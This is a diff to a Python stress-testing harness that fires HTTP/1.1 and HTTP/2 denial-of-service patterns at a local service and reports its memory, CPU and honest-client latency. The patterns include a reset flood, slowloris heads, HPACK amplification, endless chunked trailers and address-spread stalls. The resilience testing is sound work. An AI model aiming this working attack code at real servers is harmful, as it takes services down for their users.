@@ -7,9 +7,14 @@
   hostile_clients.py sizes                 the shapes' sizes as the environment sets them, one line
   hostile_clients.py report FILE           the Markdown tables from the JSON lines in FILE
 
-Shapes: flood (HTTP/2 reset flood), h2-stall and h1-stall (readers that never read), heads (request heads
-and HTTP/2 prefaces trickled a byte at a time), idle (keep-alive connections left silent). Standard library
-only: the HTTP/2 frames are built by hand, with HPACK literals without indexing, which need no table.
+Shapes: flood (HTTP/2 reset flood), h2-stall and h1-stall (readers that never read), heads (request heads,
+HTTP/2 prefaces and declared bodies trickled a byte at a time), idle (keep-alive connections left silent),
+half-open (HTTP/2 streams never ended by the client, answers read), chunked (a chunk line and trailers that
+never end), fields (waiting HTTP/2 streams with the largest fields the service keeps), idle-many (one host's
+keep-alive connections from 5 addresses), h2-stall-many, h1-stall-many and half-open-many (from 200 or 170
+addresses), hpack (table references that decode to far more than they cost), big-heads (large unfinished
+heads), idle-h2 (idle HTTP/2 connections). Standard library only: the HTTP/2 frames are built by hand, with
+HPACK literals, indexed only where a shape wants the table.
 """
 import asyncio
 import json
@@ -26,13 +31,22 @@ import threading
 import time
 
 HOST, PORT = "127.0.0.1", 8000
+# Where the attackers connect from: one address, or many (127.0.1.1 on) for the shapes that say so.
+ATTACKER = "127.0.0.1"
+
+
+def many_addresses(n):
+    return [f"127.0.{1 + i // 250}.{1 + i % 250}" for i in range(n)]
+
 PREFACE = b"PRI * HTTP/2.0\r\n\r\nSM\r\n\r\n"
-DATA, HEADERS, RST_STREAM, SETTINGS, PING, GOAWAY, WINDOW_UPDATE = 0, 1, 3, 4, 6, 7, 8
+DATA, HEADERS, RST_STREAM, SETTINGS, PING, GOAWAY, WINDOW_UPDATE, CONTINUATION = 0, 1, 3, 4, 6, 7, 8, 9
 END_STREAM, END_HEADERS, ACK = 0x1, 0x4, 0x1
 CANCEL = 0x8
 SETTINGS_MAX_CONCURRENT_STREAMS, SETTINGS_INITIAL_WINDOW_SIZE = 0x3, 0x4
 HANGUP = select.POLLRDHUP | select.POLLHUP | select.POLLERR
 MIB = 1024 * 1024
+# The connections one address may hold in the service.
+PER_ADDRESS_CONNECTIONS = 2048
 
 
 # ---- sizes --------------------------------------------------------------------------------------------------
@@ -49,32 +63,70 @@ def scaled(name, default):
 
 
 def sizes():
+    stall_seconds = env_number("STALL_SECONDS", 20.0, float)
     return {
         "flood": {"conns": scaled("FLOOD_CONNS", 400), "streams": env_number("FLOOD_STREAMS", 1140),
                   "batch": env_number("FLOOD_BATCH", 100), "procs": env_number("FLOOD_PROCS", 2),
                   "path": "/getproject_programming/1"},
         "h2-stall": {"conns": scaled("H2_STALL_CONNS", 100), "streams": env_number("H2_STALL_STREAMS", 200),
-                     "seconds": env_number("STALL_SECONDS", 20.0, float), "path": "/tags"},
-        "h1-stall": {"conns": scaled("H1_STALL_CONNS", 500), "pipelined": 3,
-                     "seconds": env_number("STALL_SECONDS", 20.0, float), "path": "/tags"},
+                     "seconds": stall_seconds, "path": "/tags"},
+        "h1-stall": {"conns": scaled("H1_STALL_CONNS", 500), "pipelined": 3, "seconds": stall_seconds,
+                     "path": "/tags"},
         "heads": {"conns": scaled("HEADS_CONNS", 3000), "h2_conns": scaled("HEADS_H2_CONNS", 200),
-                  "interval": 4.0, "seconds": env_number("HEADS_SECONDS", 40.0, float)},
+                  "body_conns": scaled("HEADS_BODY_CONNS", 1000), "interval": 4.0,
+                  "seconds": env_number("HEADS_SECONDS", 40.0, float)},
         "idle": {"conns": scaled("IDLE_CONNS", 1000), "seconds": env_number("IDLE_SECONDS", 40.0, float),
                  "path": "/get_lang_id/en"},
+        "half-open": {"conns": scaled("HALF_OPEN_CONNS", 5), "streams": 200,
+                      "seconds": env_number("HALF_OPEN_SECONDS", 30.0, float), "path": "/tags"},
+        "chunked": {"line_conns": 1, "line_bytes": scaled("CHUNK_LINE_BYTES", 1024 * MIB),
+                    "trailer_conns": 4, "trailer_bytes": scaled("TRAILER_BYTES", 256 * MIB)},
+        "fields": {"conns": scaled("FIELDS_CONNS", 20), "streams": 200, "field": 64000, "seconds": stall_seconds,
+                   "path": "/info/1"},
+        "idle-many": {"conns": scaled("IDLE_MANY_CONNS", 25000), "addresses": 5, "procs": 2,
+                      "seconds": env_number("IDLE_SECONDS", 40.0, float), "path": "/get_lang_id/en"},
+        "h2-stall-many": {"conns": scaled("H2_STALL_MANY_CONNS", 200), "addresses": 200, "streams": 200,
+                          "seconds": stall_seconds, "path": "/tags"},
+        "h1-stall-many": {"conns": scaled("H1_STALL_MANY_CONNS", 200), "addresses": 200, "pipelined": 3,
+                          "seconds": stall_seconds, "path": "/tags"},
+        "half-open-many": {"conns": scaled("HALF_OPEN_MANY_CONNS", 170), "addresses": 170, "streams": 200,
+                           "seconds": stall_seconds, "path": "/info/1"},
+        "hpack": {"conns": scaled("HPACK_CONNS", 30), "frames": 100, "field": 4000, "path": "/info/1"},
+        "big-heads": {"conns": scaled("BIG_HEADS_CONNS", 2000), "head": 410000, "seconds": stall_seconds},
+        "idle-h2": {"conns": scaled("IDLE_H2_CONNS", 19000), "addresses": 10, "procs": 2,
+                    "seconds": env_number("IDLE_SECONDS", 40.0, float)},
     }
 
 
 def size_text(name, s):
+    many = f" from {s['addresses']} addresses" if "addresses" in s else ""
     if name == "flood":
         return f"{s['conns']} conns x {s['streams']} streams of {s['path']}, batches of {s['batch']}"
-    if name == "h2-stall":
-        return f"{s['conns']} conns x {s['streams']} streams of {s['path']}, window 0, {s['seconds']:g} s"
-    if name == "h1-stall":
-        return f"{s['conns']} conns x {s['pipelined']} pipelined {s['path']}, unread, {s['seconds']:g} s"
+    if name in ("h2-stall", "h2-stall-many"):
+        return f"{s['conns']} conns{many} x {s['streams']} streams of {s['path']}, window 0, {s['seconds']:g} s"
+    if name in ("h1-stall", "h1-stall-many"):
+        return f"{s['conns']} conns{many} x {s['pipelined']} pipelined {s['path']}, unread, {s['seconds']:g} s"
     if name == "heads":
-        return (f"{s['conns']} HTTP/1.1 heads + {s['h2_conns']} h2 prefaces, 1 byte / {s['interval']:g} s, "
-                f"{s['seconds']:g} s")
-    return f"{s['conns']} keep-alive conns after one {s['path']}, silent {s['seconds']:g} s"
+        return (f"{s['conns']} HTTP/1.1 heads + {s['h2_conns']} h2 prefaces + {s['body_conns']} bodies of a "
+                f"declared 1 GB, 1 byte / {s['interval']:g} s, {s['seconds']:g} s")
+    if name in ("half-open", "half-open-many"):
+        read = "read" if name == "half-open" else "left unread"
+        return (f"{s['conns']} conns{many} x {s['streams']} streams of {s['path']} never ended by the client, "
+                f"answers {read}, {s['seconds']:g} s")
+    if name == "chunked":
+        return (f"{s['line_conns']} conn x {s['line_bytes'] // MIB} MiB of chunk extension, {s['trailer_conns']} "
+                f"conns x {s['trailer_bytes'] // MIB} MiB of one trailer value")
+    if name == "fields":
+        return (f"{s['conns']} conns x {s['streams']} streams of {s['path']} with a {s['field']}-byte query, "
+                f"origin and access-control-request-* fields, window 0, {s['seconds']:g} s")
+    if name == "hpack":
+        return (f"{s['conns']} conns x {s['frames']} 16 KB HEADERS of one-byte references to a {s['field']}-byte "
+                "field, reconnecting when ended")
+    if name == "big-heads":
+        return f"{s['conns']} conns x an unfinished {s['head']}-byte head, {s['seconds']:g} s"
+    if name == "idle-h2":
+        return f"{s['conns']} idle HTTP/2 conns{many} after the SETTINGS exchange, {s['seconds']:g} s"
+    return f"{s['conns']} keep-alive conns{many} after one {s['path']}, silent {s['seconds']:g} s"
 
 
 def raise_nofile():
@@ -88,14 +140,36 @@ def frame(kind, flags, stream, payload=b""):
     return struct.pack(">I", len(payload))[1:] + struct.pack(">BBI", kind, flags, stream) + payload
 
 
-def literal(name, value):
-    """HPACK literal header field without indexing, new name (lengths below 127, no Huffman)."""
-    return b"\x00" + bytes([len(name)]) + name + bytes([len(value)]) + value
+def hpack_int(value, prefix_bits, flags=0):
+    limit = (1 << prefix_bits) - 1
+    if value < limit:
+        return bytes([flags | value])
+    out, value = [flags | limit], value - limit
+    while value >= 128:
+        out.append((value & 127) | 128)
+        value >>= 7
+    return bytes(out + [value])
 
 
-def request_block(path):
+def literal(name, value, indexed=False):
+    """HPACK literal header field with a new name, without indexing or (indexed) with incremental indexing;
+    no Huffman."""
+    return (b"\x40" if indexed else b"\x00") + hpack_int(len(name), 7) + name + hpack_int(len(value), 7) + value
+
+
+def request_block(path, extra=()):
     return (literal(b":method", b"GET") + literal(b":scheme", b"http") + literal(b":path", path.encode()) +
-            literal(b":authority", f"{HOST}:{PORT}".encode()))
+            literal(b":authority", f"{HOST}:{PORT}".encode()) + b"".join(literal(n, v) for n, v in extra))
+
+
+def headers_frames(stream, block, end_stream=True):
+    """HEADERS, then CONTINUATION frames for a block larger than a frame."""
+    pieces = [block[i:i + 16384] for i in range(0, len(block), 16384)] or [b""]
+    out = b""
+    for i, piece in enumerate(pieces):
+        flags = (END_HEADERS if i == len(pieces) - 1 else 0) | (END_STREAM if i == 0 and end_stream else 0)
+        out += frame(HEADERS if i == 0 else CONTINUATION, flags, stream, piece)
+    return out
 
 
 def settings(*pairs):
@@ -209,21 +283,23 @@ async def flood(s, index, of):
     return stats
 
 
-def connect(rcvbuf=None):
+def connect(rcvbuf=None, source=None):
     sock = socket.socket(socket.AF_INET, socket.SOCK_STREAM)
     if rcvbuf:
         # Before connect, so that the window the kernel offers stays small and nothing piles up here.
         sock.setsockopt(socket.SOL_SOCKET, socket.SO_RCVBUF, rcvbuf)
+    sock.bind((source or ATTACKER, 0))
     sock.settimeout(10)
     sock.connect((HOST, PORT))
     return sock
 
 
-def h2_stalled_connection(s):
-    """Announces a stream window of 0, opens the streams, and from then on never reads."""
-    sock = connect(rcvbuf=4096)
-    sock.sendall(PREFACE + settings((SETTINGS_INITIAL_WINDOW_SIZE, 0)))
-    # Only the server's SETTINGS is read, to acknowledge it; with a window of 0 no DATA can come before.
+def h2_connection(window, rcvbuf=None, source=None):
+    """The preface and SETTINGS with this stream window (and as large a connection window when it is large);
+    the server's SETTINGS read and acknowledged."""
+    sock = connect(rcvbuf=rcvbuf, source=source)
+    grow = frame(WINDOW_UPDATE, 0, 0, struct.pack(">I", window - 65535)) if window > 65535 else b""
+    sock.sendall(PREFACE + settings((SETTINGS_INITIAL_WINDOW_SIZE, window)) + grow)
     got = b""
     sock.settimeout(5)
     try:
@@ -234,17 +310,47 @@ def h2_stalled_connection(s):
             got += chunk
     except socket.timeout:
         pass
-    block = request_block(s["path"])
-    sock.sendall(frame(SETTINGS, ACK, 0) +
-                 b"".join(frame(HEADERS, END_STREAM | END_HEADERS, 1 + 2 * i, block) for i in range(s["streams"])))
+    sock.sendall(frame(SETTINGS, ACK, 0))
+    return sock
+
+
+def h2_stalled_connection(s, source=None):
+    """Announces a stream window of 0, opens the streams, and from then on never reads. With the shape's
+    field size, each request carries the fields the service keeps, that large."""
+    sock = h2_connection(0, rcvbuf=4096, source=source)
+    path, extra = s["path"], ()
+    if "field" in s:
+        value = b"v" * s["field"]
+        path += "?" + "q" * s["field"]
+        extra = ((b"origin", value), (b"access-control-request-method", value),
+                 (b"access-control-request-headers", value))
+    block = request_block(path, extra)
+    sock.sendall(b"".join(headers_frames(1 + 2 * i, block) for i in range(s["streams"])))
     sock.setblocking(False)
     return sock
 
 
-def h1_stalled_connection(s):
-    sock = connect(rcvbuf=4096)
+def h1_stalled_connection(s, source=None):
+    sock = connect(rcvbuf=4096, source=source)
     request = f"GET {s['path']} HTTP/1.1\r\nHost: {HOST}:{PORT}\r\n\r\n".encode()
     sock.sendall(request * s["pipelined"])
+    sock.setblocking(False)
+    return sock
+
+
+def half_open_connection(s, source=None):
+    """Streams whose client side is never ended; the answers are left to the kernel (small ones) or read by
+    the caller."""
+    sock = h2_connection(2**31 - 1, source=source)
+    block = request_block(s["path"])
+    sock.sendall(b"".join(headers_frames(1 + 2 * i, block, end_stream=False) for i in range(s["streams"])))
+    sock.setblocking(False)
+    return sock
+
+
+def big_head_connection(s, source=None):
+    sock = connect(source=source)
+    sock.sendall(f"GET / HTTP/1.1\r\nHost: {HOST}:{PORT}\r\nx-big: ".encode() + b"b" * (s["head"] - 40))
     sock.setblocking(False)
     return sock
 
@@ -252,13 +358,14 @@ def h1_stalled_connection(s):
 def stall(s, index, of, open_one):
     """Holds the connections for the shape's time without reading; one the server closes is opened again."""
     count = my_share(s["conns"], index, of)
+    sources = many_addresses(s["addresses"]) if "addresses" in s else [ATTACKER]
     stats = {"opened": 0, "closed_by_server": 0, "connect_errors": 0}
     poller = select.poll()
     socks = {}
 
     def open_new():
         try:
-            sock = open_one(s)
+            sock = open_one(s, sources[(index + of * stats["opened"]) % len(sources)])
         except OSError:
             stats["connect_errors"] += 1
             return
@@ -290,29 +397,160 @@ def stall(s, index, of, open_one):
     return stats
 
 
+def half_open_read(s, index, of):
+    """Half-open streams of a large answer, each connection's answers read in full as they come, the
+    connections held for the shape's time."""
+    stats = {"opened": 0, "answered": 0, "data_bytes": 0, "closed_by_server": 0, "connect_errors": 0}
+    end = time.monotonic() + s["seconds"]
+
+    def one():
+        try:
+            sock = half_open_connection(s)
+        except OSError:
+            stats["connect_errors"] += 1
+            return
+        stats["opened"] += 1
+        sock.setblocking(True)
+        buf = b""
+        try:
+            while (left := end - time.monotonic()) > 0:
+                sock.settimeout(left)
+                try:
+                    chunk = sock.recv(1 << 20)
+                except socket.timeout:
+                    break
+                if not chunk:
+                    stats["closed_by_server"] += 1
+                    break
+                buf += chunk
+                while len(buf) >= 9 and len(buf) >= 9 + int.from_bytes(buf[:3], "big"):
+                    length = int.from_bytes(buf[:3], "big")
+                    if buf[3] == DATA:
+                        stats["data_bytes"] += length
+                        if buf[4] & END_STREAM:
+                            stats["answered"] += 1
+                    buf = buf[9 + length:]
+        except OSError:
+            stats["closed_by_server"] += 1
+        sock.close()
+
+    threads = [threading.Thread(target=one) for _ in range(my_share(s["conns"], index, of))]
+    for t in threads:
+        t.start()
+    for t in threads:
+        t.join()
+    return stats
+
+
+def chunked(s, index, of):
+    """A chunk line, or a trailer, that never ends: sent until the server closes or the size is reached."""
+    stats = {"conns": 0, "closed_by_server": 0, "bytes_sent": 0}
+    head = f"POST /tags HTTP/1.1\r\nHost: {HOST}:{PORT}\r\nTransfer-Encoding: chunked\r\n\r\n".encode()
+    piece = b"a" * 65536
+
+    def one(start, size):
+        try:
+            sock = connect()
+            sock.sendall(head + start)
+        except OSError:
+            return
+        stats["conns"] += 1
+        sent = 0
+        try:
+            while sent < size:
+                sock.sendall(piece)
+                sent += len(piece)
+        except OSError:
+            stats["closed_by_server"] += 1
+        stats["bytes_sent"] += sent
+        sock.close()
+
+    jobs = [(b"1;", s["line_bytes"])] * s["line_conns"] + [(b"0\r\nx-t: ", s["trailer_bytes"])] * s["trailer_conns"]
+    threads = [threading.Thread(target=one, args=job) for k, job in enumerate(jobs) if k % of == index]
+    for t in threads:
+        t.start()
+    for t in threads:
+        t.join()
+    return stats
+
+
+def hpack(s, index, of):
+    """Each connection puts one large field in the server's table, then sends full HEADERS frames of one-byte
+    references to it; a connection the server ends is opened again until the frames are all sent."""
+    stats = {"frames": 0, "connections": 0, "ended_by_server": 0, "errors": 0}
+    setup = request_block(s["path"], ()) + literal(b"x-a", b"a" * s["field"], indexed=True)
+    prefix = request_block(s["path"])
+    refs = prefix + b"\xbe" * (16384 - len(prefix))
+
+    def slot():
+        remaining = s["frames"]
+        deadline = time.monotonic() + 120
+        while remaining > 0 and time.monotonic() < deadline:
+            try:
+                sock = h2_connection(65535)
+            except OSError:
+                stats["errors"] += 1
+                time.sleep(0.1)
+                continue
+            stats["connections"] += 1
+            stream = 1
+            try:
+                sock.sendall(headers_frames(stream, setup))
+                while remaining > 0:
+                    stream += 2
+                    sock.sendall(frame(HEADERS, END_STREAM | END_HEADERS, stream, refs))
+                    stats["frames"] += 1
+                    remaining -= 1
+                    # Ended by the server: the rest go on a new connection.
+                    if select.select([sock], [], [], 0)[0] and not sock.recv(1 << 20):
+                        stats["ended_by_server"] += 1
+                        break
+                else:
+                    # All sent: the connection is ended, or it has served them all.
+                    sock.settimeout(5)
+                    while sock.recv(1 << 20):
+                        pass
+                    stats["ended_by_server"] += 1
+            except OSError:
+                stats["ended_by_server"] += 1
+            sock.close()
+
+    threads = [threading.Thread(target=slot) for _ in range(my_share(s["conns"], index, of))]
+    for t in threads:
+        t.start()
+    for t in threads:
+        t.join()
+    return stats
+
+
 def heads(s, index, of):
-    """Request heads and HTTP/2 prefaces sent one byte every interval, never completed."""
+    """Request heads and HTTP/2 prefaces sent one byte every interval, never completed; and whole heads that
+    declare a body of a gigabyte, its bytes sent the same way."""
     head = f"GET /tags HTTP/1.1\r\nHost: {HOST}:{PORT}\r\nUser-Agent: slow\r\n\r\n".encode()
-    kinds = [("h1", head, my_share(s["conns"], index, of)), ("h2", PREFACE, my_share(s["h2_conns"], index, of))]
+    body_head = f"POST /tags HTTP/1.1\r\nHost: {HOST}:{PORT}\r\nContent-Length: 1000000000\r\n\r\n".encode()
+    texts = {"h1": (head, 1), "h2": (PREFACE, 1), "body": (body_head + b"b" * 1000, len(body_head))}
+    kinds = [("h1", my_share(s["conns"], index, of)), ("h2", my_share(s["h2_conns"], index, of)),
+             ("body", my_share(s["body_conns"], index, of))]
     poller = select.poll()
     conns = {}  # fd -> [socket, kind, bytes sent, first byte time]
     stats = {"connect_errors": 0, "send_errors": 0}
     checkpoints = [10.0, 29.0, 35.0]
     start, start_mono = time.time(), time.monotonic()
-    for kind, text, n in kinds:
+    for kind, n in kinds:
+        text, first = texts[kind]
         for _ in range(n):
             try:
                 sock = connect()
-                sock.send(text[:1])
+                sock.send(text[:first])
             except OSError:
                 stats["connect_errors"] += 1
                 continue
             sock.setblocking(False)
-            conns[sock.fileno()] = [sock, kind, 1, time.monotonic()]
+            conns[sock.fileno()] = [sock, kind, first, time.monotonic()]
             poller.register(sock, HANGUP)
     stats["connect_seconds"] = time.time() - start
     stats["start"] = start
-    counts = {"h1": {}, "h2": {}}
+    counts = {"h1": {}, "h2": {}, "body": {}}
     timeline = []
     # Times count from the first connection's first byte: at 29 s no head is yet 30 s old.
     t0 = start_mono
@@ -324,8 +562,8 @@ def heads(s, index, of):
             conns.pop(fd)[0].close()
         for fd, c in list(conns.items()):
             sock, kind, sent, first = c
-            text = head if kind == "h1" else PREFACE
-            if now - first >= sent * s["interval"] and sent < len(text) - 1:
+            text, initial = texts[kind]
+            if now - first >= (sent - initial + 1) * s["interval"] and sent < len(text) - 1:
                 try:
                     sock.send(text[sent:sent + 1])
                     c[2] += 1
@@ -334,13 +572,13 @@ def heads(s, index, of):
                     poller.unregister(fd)
                     conns.pop(fd)[0].close()
         elapsed = now - t0
-        open_h1 = sum(1 for c in conns.values() if c[1] == "h1")
+        open_by = {k: sum(1 for c in conns.values() if c[1] == k) for k in texts}
         for mark in checkpoints:
             if elapsed >= mark and str(mark) not in counts["h1"]:
-                counts["h1"][str(mark)] = open_h1
-                counts["h2"][str(mark)] = len(conns) - open_h1
+                for k in texts:
+                    counts[k][str(mark)] = open_by[k]
         if now >= next_sample:
-            timeline.append([round(time.time(), 3), open_h1, len(conns) - open_h1])
+            timeline.append([round(time.time(), 3), open_by["h1"], open_by["h2"], open_by["body"]])
             next_sample += 1.0
     for c in conns.values():
         c[0].close()
@@ -373,12 +611,13 @@ def read_answer(sock):
 def idle(s, index, of):
     """Keep-alive connections, one answered request each, then silent; all should still serve afterwards."""
     count = my_share(s["conns"], index, of)
+    sources = many_addresses(s["addresses"]) if "addresses" in s else [ATTACKER]
     request = f"GET {s['path']} HTTP/1.1\r\nHost: {HOST}:{PORT}\r\n\r\n".encode()
     stats = {"opened": 0, "connect_errors": 0, "first_answers": 0}
     socks = []
-    for _ in range(count):
+    for i in range(count):
         try:
-            sock = connect()
+            sock = connect(source=sources[(index + of * i) % len(sources)])
             sock.sendall(request)
             socks.append(sock)
             stats["opened"] += 1
@@ -419,6 +658,37 @@ def idle(s, index, of):
     return stats
 
 
+def idle_h2(s, index, of):
+    """HTTP/2 connections that exchange SETTINGS and then stay silent; all should still be open at the end."""
+    count = my_share(s["conns"], index, of)
+    sources = many_addresses(s["addresses"])
+    stats = {"opened": 0, "connect_errors": 0}
+    poller = select.poll()
+    socks = {}
+    for i in range(count):
+        try:
+            sock = h2_connection(65535, source=sources[(index + of * i) % len(sources)])
+        except OSError:
+            stats["connect_errors"] += 1
+            continue
+        stats["opened"] += 1
+        socks[sock.fileno()] = sock
+        # The SETTINGS acknowledgement and the window update may follow; they are left unread.
+        poller.register(sock, HANGUP)
+    end = time.monotonic() + s["seconds"]
+    closed = 0
+    while (now := time.monotonic()) < end:
+        for fd, _ in poller.poll(min(500, max(1, int((end - now) * 1000)))):
+            poller.unregister(fd)
+            socks.pop(fd).close()
+            closed += 1
+    stats["open_at_end"] = len(socks)
+    stats["closed_by_server"] = closed
+    for sock in socks.values():
+        sock.close()
+    return stats
+
+
 def attack(name, index, of):
     raise_nofile()
     s = sizes()[name]
@@ -430,8 +700,24 @@ def attack(name, index, of):
         return stall(s, index, of, h1_stalled_connection)
     if name == "heads":
         return heads(s, index, of)
-    if name == "idle":
+    if name in ("idle", "idle-many"):
         return idle(s, index, of)
+    if name in ("h2-stall-many", "fields"):
+        return stall(s, index, of, h2_stalled_connection)
+    if name == "h1-stall-many":
+        return stall(s, index, of, h1_stalled_connection)
+    if name == "half-open":
+        return half_open_read(s, index, of)
+    if name == "half-open-many":
+        return stall(s, index, of, half_open_connection)
+    if name == "big-heads":
+        return stall(s, index, of, big_head_connection)
+    if name == "chunked":
+        return chunked(s, index, of)
+    if name == "hpack":
+        return hpack(s, index, of)
+    if name == "idle-h2":
+        return idle_h2(s, index, of)
     raise SystemExit(f"unknown shape {name}")
 
 
@@ -521,11 +807,11 @@ class Sampler(threading.Thread):
 HONEST_SOURCE = "127.0.0.2"
 
 
-def fetch(path, http2, out, timeout=10):
+def fetch(path, http2, out, timeout=10, source=HONEST_SOURCE):
     """One request with curl on a connection of its own: (status, seconds), status 0 when curl failed."""
     proto = "--http2-prior-knowledge" if http2 else "--http1.1"
     try:
-        r = subprocess.run(["curl", "-s", proto, "--interface", HONEST_SOURCE, "--max-time", str(timeout),
+        r = subprocess.run(["curl", "-s", proto, "--interface", source, "--max-time", str(timeout),
                             "-o", out, "-w",
                             "%{http_code} %{time_total}", f"http://{HOST}:{PORT}{path}"],
                            capture_output=True, text=True, timeout=timeout + 5)
@@ -541,23 +827,23 @@ class Honest(threading.Thread):
 
     combos = [("/info/1", False), ("/tags/1", True), ("/tags/1", False), ("/info/1", True)]
 
-    def __init__(self, references, work):
+    def __init__(self, references, work, source=HONEST_SOURCE, label="fresh"):
         super().__init__(daemon=True)
-        self.references, self.work = references, work
+        self.references, self.work, self.source, self.label = references, work, source, label
         self.count = self.failures = self.late = 0
         self.max_seconds = 0.0
         self.failed = []
         self.stop = threading.Event()
 
     def run(self):
-        out = os.path.join(self.work, "honest.body")
+        out = os.path.join(self.work, f"honest-{self.label}.body")
         i = 0
         next_at = time.monotonic()
         while not self.stop.is_set():
             path, http2 = self.combos[i % len(self.combos)]
             i += 1
             started = time.monotonic()
-            code, seconds = fetch(path, http2, out, timeout=5)
+            code, seconds = fetch(path, http2, out, timeout=5, source=self.source)
             # curl's own clock when it answered; ours when it did not.
             seconds = seconds if code else time.monotonic() - started
             body = open(out, "rb").read() if code and os.path.exists(out) else None
@@ -623,8 +909,11 @@ def run_shape(name, pid):
     service.reset_peak()
     cpu0, t0 = service.cpu(), time.monotonic()
     sampler.start()
-    honest = Honest(references, work)
-    honest.start()
+    # One honest client from an address of its own, one from the attackers' (a proxy's clients share one).
+    same = many_addresses(s["addresses"])[0] if "addresses" in s else ATTACKER
+    honests = [Honest(references, work), Honest(references, work, same, "same")]
+    for h in honests:
+        h.start()
 
     me = os.path.abspath(__file__)
     attackers = [subprocess.Popen([sys.executable, me, "attack", name, str(i), str(procs)], stdout=subprocess.PIPE,
@@ -647,11 +936,13 @@ def run_shape(name, pid):
     result["busy_seconds"] = round(time.monotonic() - t0, 1)
     # The honest client goes on while the service is still busy with what the attackers left behind, and
     # for a few seconds at least: a flood can be over in less than one.
-    honest.stop.wait(max(0.0, t0 + honest_min - time.monotonic()))
-    honest.stop.set()
-    honest.join()
-    result["honest"] = {"count": honest.count, "failures": honest.failures, "late": honest.late,
-                        "max_ms": round(honest.max_seconds * 1000), "failed": honest.failed}
+    time.sleep(max(0.0, t0 + honest_min - time.monotonic()))
+    for h in honests:
+        h.stop.set()
+        h.join()
+        result["honest" if h.label == "fresh" else "honest_same"] = {
+            "count": h.count, "failures": h.failures, "late": h.late, "max_ms": round(h.max_seconds * 1000),
+            "failed": h.failed}
     if service.alive():
         result["cpu_seconds"] = round(service.cpu() - cpu0, 2)
     deadline = time.monotonic() + settle
@@ -701,13 +992,18 @@ def shape_figures(r):
         marks = ["10.0", "29.0", "35.0"]
         h1 = "/".join(str(o.get("h1", {}).get(m, "-")) for m in marks)
         h2 = "/".join(str(o.get("h2", {}).get(m, "-")) for m in marks)
+        body = "/".join(str(o.get("body", {}).get(m, "-")) for m in marks)
         fds = "/".join(fds_at(r, a["start"] + float(m)) if "start" in a and m in o.get("h1", {}) else "-"
                        for m in marks)
-        return (f"open at 10/29/35 s: heads {h1}, prefaces {h2}; service fds {fds} (idle {r['fds_idle']}, after "
+        return (f"open at 10/29/35 s: heads {h1}, prefaces {h2}, bodies {body}; service fds {fds} (idle {r['fds_idle']}, after "
                 f"{r.get('fds_after', '-')}); connecting took {a.get('connect_seconds', 0):.1f} s, "
                 f"{a.get('connect_errors', 0)} refused")
-    return (f"{a.get('opened', 0)} opened, {a.get('first_answers', 0)} answered, {a.get('open_at_end', 0)} "
-            f"still open at the end, {a.get('answered_again', 0)} answered again")
+    if r["shape"] in ("idle", "idle-many"):
+        return (f"{a.get('opened', 0)} opened, {a.get('first_answers', 0)} answered, {a.get('open_at_end', 0)} "
+                f"still open at the end, {a.get('answered_again', 0)} answered again; service fds at most "
+                f"{max((n for _, n in r.get('fds', [])), default='-')}")
+    return ", ".join(f"{k.replace('_', ' ')} {round(v, 1) if isinstance(v, float) else v}" for k, v in a.items()
+                     if not isinstance(v, (list, dict)))
 
 
 def goals(r, s):
@@ -715,8 +1011,10 @@ def goals(r, s):
     out = []
     alive = r["alive"]
     out.append(("peak RSS < 256 MiB", alive and r["peak_kib"] < 256 * 1024))
-    h = r["honest"]
-    out.append(("honest: all correct < 1 s", h["count"] > 0 and h["failures"] == 0 and h["late"] == 0))
+    for key, who in (("honest", "honest"), ("honest_same", "honest from the attackers' address")):
+        h = r.get(key)
+        if h is not None:
+            out.append((f"{who}: all correct < 1 s", h["count"] > 0 and h["failures"] == 0 and h["late"] == 0))
     out.append(("RSS +10 s within 64 MiB of idle",
                 alive and r.get("after_kib") is not None and r["after_kib"] - r["idle_kib"] <= 64 * 1024))
     a = r["attack"]
@@ -724,33 +1022,45 @@ def goals(r, s):
         out.append(("< 30 CPU-s", alive and r["quiet"] and r.get("cpu_seconds", 1e9) < 30))
     if r["shape"] == "heads":
         o = a.get("open", {})
-        closed = all(o.get(k, {}).get("35.0") == 0 for k in ("h1", "h2"))
-        kept = (o.get("h1", {}).get("29.0") == s["conns"] and o.get("h2", {}).get("29.0") == s["h2_conns"])
-        out.append(("heads open at 29 s, closed by 35 s", alive and closed and kept))
+        closed = all(o.get(k, {}).get("35.0") == 0 for k in ("h1", "h2", "body"))
+        # One address holds at most its share of connections; each honest connection from it takes the
+        # place of one of them.
+        share = min(s["conns"] + s["h2_conns"] + s["body_conns"], PER_ADDRESS_CONNECTIONS)
+        kept = sum(o.get(k, {}).get("29.0", 0) for k in ("h1", "h2", "body")) >= share - 200
+        out.append((f"heads open at 29 s (up to the address's {PER_ADDRESS_CONNECTIONS}), closed by 35 s",
+                    alive and closed and kept))
     if r["shape"] == "idle":
         out.append(("all open after the silence", alive and a.get("open_at_end") == s["conns"] and
                     a.get("answered_again") == s["conns"]))
+    if r["shape"] == "idle-h2":
+        out.append(("all open after the silence", alive and a.get("open_at_end") == s["conns"]))
+    if r["shape"] == "hpack":
+        out.append(("< 5 CPU-s", alive and r["quiet"] and r.get("cpu_seconds", 1e9) < 5))
     return out
 
 
 def report(path):
     results = [json.loads(line) for line in open(path) if line.strip()]
     all_sizes = sizes()
-    lines = ["| shape | idle RSS MiB | peak RSS MiB | RSS +10 s MiB | CPU s | busy s | honest: n / failed / late / "
-             "max ms | what the attack did | goals |", "|---|---:|---:|---:|---:|---:|---|---|---|"]
+    lines = ["| shape | idle RSS MiB | peak RSS MiB | RSS +10 s MiB | CPU s | busy s | honest, own address; "
+             "attackers' address: n / failed / late / max ms | what the attack did | goals |", "|---|---:|---:|---:|---:|---:|---|---|---|"]
     notes = []
     for r in results:
         g = goals(r, all_sizes[r["shape"]])
         verdict = "pass" if all(ok for _, ok in g) else "FAIL: " + "; ".join(name for name, ok in g if not ok)
-        h = r["honest"]
+        h, hs = r["honest"], r.get("honest_same")
         cpu = r.get("cpu_seconds")
         cpu_text = "-" if cpu is None else f"{cpu:.1f}" + ("" if r["quiet"] else " (still busy)")
         peak = mib(r["peak_kib"]) + (f" (killed at the {r['guard_mib']} MiB guard)" if r["guard_hit"] else "")
         lines.append(f"| {r['shape']} | {mib(r['idle_kib'])} | {peak} | {mib(r.get('after_kib'))} | {cpu_text} | "
-                     f"{r['busy_seconds']} | {h['count']} / {h['failures']} / {h['late']} / {h['max_ms']} | "
+                     f"{r['busy_seconds']} | {h['count']} / {h['failures']} / {h['late']} / {h['max_ms']}"
+                     + (f"; {hs['count']} / {hs['failures']} / {hs['late']} / {hs['max_ms']}" if hs else "") + " | "
